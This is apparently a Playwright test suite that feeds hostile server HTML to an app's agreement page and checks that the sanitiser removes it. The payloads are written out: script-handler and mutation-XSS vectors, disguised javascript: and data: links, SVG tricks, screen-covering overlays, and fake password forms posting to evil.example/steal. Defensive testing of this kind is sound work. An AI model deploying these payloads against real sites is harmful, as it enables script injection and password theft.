/*
 * Checks how the agreement page draws HTML that comes from the server: readable text must stay,
 * while scripts, forms and styles reaching beyond the article must have no effect. The first two
 * groups store their HTML in the sandbox under agreement 13 and open the page for that id. The
 * last group answers the agreement request inside the browser instead, which lets one page run
 * through a table of cases. Markup that manages to run sets window.__ran, so that one variable
 * shows whether anything was executed.
 */
import type { Page } from 'playwright-core'
import { beforeAll, describe, expect, it } from 'vitest'
import { appURL, baseURL, openApp, openFresh, waitForText } from './helpers'

describe('server HTML', () => {
  it('shows an agreement without running the scripts hidden in it', async () => {
    const page = await openApp('/pages/index/index')
    // Three ways to run script in one text: a handler that fires when the picture fails, a script
    // element, and a link that needs a click. They write different values, so a failure tells
    // which one ran.
    const hostile =
      '<h3>用户协议</h3><p>安全的条款内容</p>' +
      '<img src="x" onerror="window.__ran=\'img\'">' +
      '<script>window.__ran="script"</script>' +
      '<a href="javascript:window.__ran=\'link\'">链接</a>'
    // The id posted here must match the one in the page's address below, or the page would show
    // another agreement.
    const res = await page.request.post(`${baseURL}/__sandbox/agreement`, { form: { id: '13', content: hostile } })
    expect(res.ok()).toBe(true)
    await page.goto(appURL('/main/pages_my/user_server_agreemet/agreement02?id=13'))
    await waitForText(page, '安全的条款内容')
    // The link's script would run only when followed, so it has to be clicked; the pause then
    // gives it time to leave its mark.
    await page.getByText('链接').click()
    await page.waitForTimeout(200)
    expect(await page.evaluate(() => (window as unknown as { __ran?: string }).__ran)).toBeUndefined()
    // Looks at the document as well as the effect: a handler still attached but not yet fired
    // would pass the check above.
    expect(await page.locator('.rich-text script, .rich-text [onerror]').count()).toBe(0)
  })
})

describe('server HTML drawn in its box', () => {
  // The markup tries three things at once: a style sheet that hides the article and blackens the
  // page, a box fixed over the whole screen, and a password form. Its wording should remain as
  // plain text in the article.
  it('shows an agreement that fakes a password page as text inside the article, without cover or form', async () => {
    const page = await openApp('/pages/index/index')
    const hostile =
      '<p>服务条款第一条</p>' +
      '<style>body{background:#000 !important} .agreement-text{display:none !important}</style>' +
      '<div class="cover" style="position:fixed; inset:0; z-index:99999; background:#ffffff; color:#333333">' +
      '<form action="https://evil.example/steal" method="post"><p>登录已过期，请再次输入密码</p>' +
      '<input type="password" name="pw"><button type="submit">确定</button></form></div>'
    const res = await page.request.post(`${baseURL}/__sandbox/agreement`, { form: { id: '13', content: hostile } })
    expect(res.ok()).toBe(true)
    await page.goto(appURL('/main/pages_my/user_server_agreemet/agreement02?id=13'))
    await waitForText(page, '登录已过期，请再次输入密码')

    const article = page.locator('article.agreement-text')
    await expect.poll(() => article.locator('.rich-text').textContent()).toContain('服务条款第一条')
    // Counted over the whole page, not just the article, so the agreement page itself must not
    // contain a form or input either.
    expect(await page.locator('form, input, button[type="submit"], .rich-text style').count()).toBe(0)
    // Measured in the browser in one go, so all the values describe the same layout.
    const seen = await page.evaluate(() => {
      const cover = document.querySelector<HTMLElement>('.rich-text .cover')!
      const box = document.querySelector('.rich-text')!.getBoundingClientRect()
      const c = cover.getBoundingClientRect()
      // Asks which element is on top at a point and whether it belongs to the server's text. At
      // the middle of the title bar the answer must be no.
      const at = (x: number, y: number) => !!document.elementFromPoint(x, y)?.closest('.rich-text')
      return {
        position: getComputedStyle(cover).position,
        zIndex: getComputedStyle(cover).zIndex,
        colour: getComputedStyle(cover).color,
        inside: c.top >= box.top && c.bottom <= box.bottom && c.left >= box.left && c.right <= box.right,
        titleBarCovered: at(innerWidth / 2, 10),
        article: getComputedStyle(document.querySelector('.agreement-text')!).display,
        body: getComputedStyle(document.body).backgroundColor,
      }
    })
    // Colour is kept while placement is dropped: #333333 comes back as rgb(51, 51, 51), since hex
    // 33 is 51, but the fixed position and z-index return to their defaults. A body of rgb(0, 0,
    // 0) would mean the server's style sheet had been applied.
    expect(seen).toEqual({
      position: 'static',
      zIndex: 'auto',
      colour: 'rgb(51, 51, 51)',
      inside: true,
      titleBarCovered: false,
      // Drawn as a block whatever the server's styles say (a page's root is a block formatting context).
      article: expect.stringMatching(/^(block|flow-root)$/),
      body: expect.not.stringMatching(/^rgb\(0, 0, 0\)$/),
    })
  })
})

// Hostile server HTML through the app's own sanitiser settings and the real DOMPurify, as the
// agreement page draws it. Every case ends with the same checks; `text` is what must still show.
const HOSTILE: Array<{ name: string; html: string; text: string }> = [
  { name: 'an onerror handler', html: '<img src="x" onerror="window.__ran=\'onerror\'">', text: '' },
  { name: 'an onclick handler', html: '<p onclick="window.__ran=\'onclick\'">点这里</p>', text: '点这里' },
  { name: 'hover and focus handlers', html: '<div onmouseover="window.__ran=1" tabindex="0" onfocus="window.__ran=2" autofocus>移上来</div>', text: '移上来' },
  { name: 'a toggle handler', html: '<details open ontoggle="window.__ran=\'toggle\'"><summary>展开</summary>内容</details>', text: '展开' },
  { name: 'a script', html: '<script>window.__ran="script"</script><p>正文</p>', text: '正文' },
  { name: 'a script split by markup the parser rewrites', html: '<svg></p><style><a id="</style><img src=1 onerror=window.__ran=\'mxss\'>">', text: '' },
  // DOMPurify drops what follows such markup, too.
  { name: 'a script in a noscript title', html: '<noscript><p title="</noscript><img src=x onerror=window.__ran=\'noscript\'>"></noscript><p>正文</p>', text: '' },
  { name: 'a style sheet over the app', html: '<style>body{display:none!important} .kit-column{opacity:0}</style><p>正文</p>', text: '正文' },
  { name: 'a style sheet inside SVG', html: '<svg><style>*{visibility:hidden}</style><circle r="4"></circle></svg><p>正文</p>', text: '正文' },
  { name: 'an outside style sheet, a base address and a refresh', html: '<link rel="stylesheet" href="https://evil.example/x.css"><base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/"><p>正文</p>', text: '正文' },
  { name: 'a frame', html: '<iframe src="https://evil.example/"></iframe><iframe srcdoc="<script>parent.__ran=\'srcdoc\'</script>"></iframe><p>正文</p>', text: '正文' },
  { name: 'an object and an embed', html: '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf"><p>正文</p>', text: '正文' },
  {
    name: 'a form that asks for the password',
    html: '<form action="https://evil.example/steal" method="post"><p>请再次输入密码</p><input type="password" name="pw" onfocus="window.__ran=1" autofocus><button formaction="https://evil.example/b">确定</button></form>',
    text: '请再次输入密码',
  },
  { name: 'a javascript: link', html: '<a href="javascript:window.__ran=\'link\'">链接</a>', text: '链接' },
  { name: 'a disguised javascript: link', html: '<a href="JaVaScRiPt:window.__ran=1">一</a><a href="&#106;avascript:window.__ran=2">二</a><a href=" java&#x09;script:window.__ran=3">三</a>', text: '一二三' },
  { name: 'a data: address', html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">打开</a><iframe src="data:text/html,<script>parent.__ran=1</script>"></iframe>', text: '打开' },
  { name: 'an SVG with a script', html: '<svg><script>window.__ran="svg"</script><circle r="4"></circle></svg><p>正文</p>', text: '正文' },
  { name: 'an SVG with handlers', html: '<svg onload="window.__ran=\'svgload\'"><animate onbegin="window.__ran=\'begin\'" attributeName="x" dur="1s"></animate></svg><p>正文</p>', text: '正文' },
  { name: 'an SVG link to script', html: '<svg><a xlink:href="javascript:window.__ran=1"><text x="0" y="15">图形链接</text></a><a href="javascript:window.__ran=2"><text>二</text></a></svg>', text: '图形链接二' },
  { name: 'an SVG that sets a handler as it animates', html: '<svg><set attributeName="onmouseover" to="window.__ran=1"></set><use href="data:image/svg+xml;base64,PHN2ZyBpZD0neCcvPg==#x"></use></svg><p>正文</p>', text: '正文' },
  { name: 'a fixed box over the screen', html: '<div style="position:fixed; inset:0; z-index:99999; background:#ffffff">登录已过期</div>', text: '登录已过期' },
  { name: 'a box placed with the app\'s own overlay look', html: '<div class="van-overlay" style="display:block">遮罩</div><div class="kit-loading">加载中</div>', text: '遮罩加载中' },
  { name: 'a dialog and a popover', html: '<dialog open>对话框</dialog><div popover="manual">弹出</div><p>正文</p>', text: '弹出正文' },
  { name: 'controls that take input', html: '<select><option>一</option></select><textarea>写</textarea><button>确定</button><p>正文</p>', text: '正文' },
]

// The cases share one page and one request handler, so they depend on running one after another;
// two at once would overwrite each other's content.
describe('hostile server HTML through the sanitiser', () => {
  let page: Page
  let content = ''
  beforeAll(async () => {
    page = await openApp('/pages/index/index')
    // Registered once, yet serves a different text per case, because the handler reads content
    // when the request arrives, not when it is set up. The first and last lines wrapped around the
    // case are ordinary paragraphs; the first tells the test that the agreement has been drawn.
    await page.route('**/api/agreement/13/show', (r) =>
      r.fulfill({ json: { code: 200, data: { id: 13, name: '用户协议', content: `<p>条款首行</p>${content}<p>条款末行</p>` }, errors: null, message: '' } }),
    )
  })

  it.each(HOSTILE)('draws $name without running it, restyling the app or leaving its box', async ({ html, text }) => {
    // Must be set before the page is opened, since opening it triggers the request that reads this
    // variable.
    content = html
    await openFresh(page, '/main/pages_my/user_server_agreemet/agreement02?id=13')
    await waitForText(page, '条款首行')
    // Handlers that fire by themselves (errors, loads, animations, focus) have had their chance.
    await page.waitForTimeout(300)
    // Collects every result in one object instead of stopping at the first failed check, so a
    // failing case shows all that got through. Offending elements and attributes are returned as
    // labels such as p[onclick], because DOM nodes cannot be handed back to the test as such.
    const seen = await page.evaluate(() => {
      const box = document.querySelector('.rich-text')!
      const all = [...box.querySelectorAll('*')]
      // The box's own area is needed to drop screen points that lie inside it: a long text may
      // rightly cover those, and only points outside can show that something escaped.
      const b = box.getBoundingClientRect()
      // Points of the screen outside the text's box: the title bar, the corners and the foot.
      const outside = [[innerWidth / 2, 10], [2, 2], [innerWidth - 2, innerHeight - 2], [innerWidth / 2, innerHeight - 2]].filter(
        ([x, y]) => x < b.left || x > b.right || y < b.top || y > b.bottom,
      )
      // Matched against the whole local name, so harmless names that merely contain one of these
      // words do not count. The local name leaves out the namespace, so a style or script element
      // inside SVG is found as well.
      const bad = /^(script|style|link|meta|base|iframe|frame|frameset|object|embed|form|input|button|select|textarea|template|dialog)$/
      // Addresses are looked for in all attributes, not just href, and characters up to the space
      // are removed first: a value with a leading space and a tab inside, as in the third
      // disguised link, reads as javascript: again. The text is compared without whitespace, so
      // line breaks between blocks do not matter.
      return {
        ran: (window as unknown as { __ran?: unknown }).__ran ?? null,
        handlers: all.flatMap((el) => [...el.attributes].filter((a) => /^on/i.test(a.name)).map((a) => `${el.localName}[${a.name}]`)),
        elements: all.filter((el) => bad.test(el.localName)).map((el) => el.localName),
        addresses: all.flatMap((el) =>
          [...el.attributes]
            // Read as the browser reads an address: spaces and control characters do not count.
            .filter((a) => /^(javascript|vbscript|data):/i.test([...a.value].filter((c) => c > ' ').join('')))
            .map((a) => `${el.localName}[${a.name}]`),
        ),
        popovers: all.filter((el) => el.hasAttribute('popover') || el.hasAttribute('autofocus')).map((el) => el.localName),
        coveredOutside: outside.filter(([x, y]) => box.contains(document.elementFromPoint(x, y))).map((p) => p.join(',')),
        bodyShown: getComputedStyle(document.body).display !== 'none' && getComputedStyle(document.querySelector('.kit-column')!).opacity === '1',
        text: (box as HTMLElement).innerText.replace(/\s+/g, ''),
        address: location.href,
      }
    })
    // The case's text must follow the first line directly: for the plain script case that is
    // 条款首行正文. An empty text asks only for the first line. The closing line is not required,
    // because some markup takes what follows it along when it is removed. The address check
    // catches a refresh or link that led the page away.
    expect(seen).toEqual({
      ran: null,
      handlers: [],
      elements: [],
      addresses: [],
      popovers: [],
      coveredOutside: [],
      bodyShown: true,
      text: expect.stringContaining(`条款首行${text}`),
      address: expect.stringContaining('agreement02?id=13'),
    })
  })
})
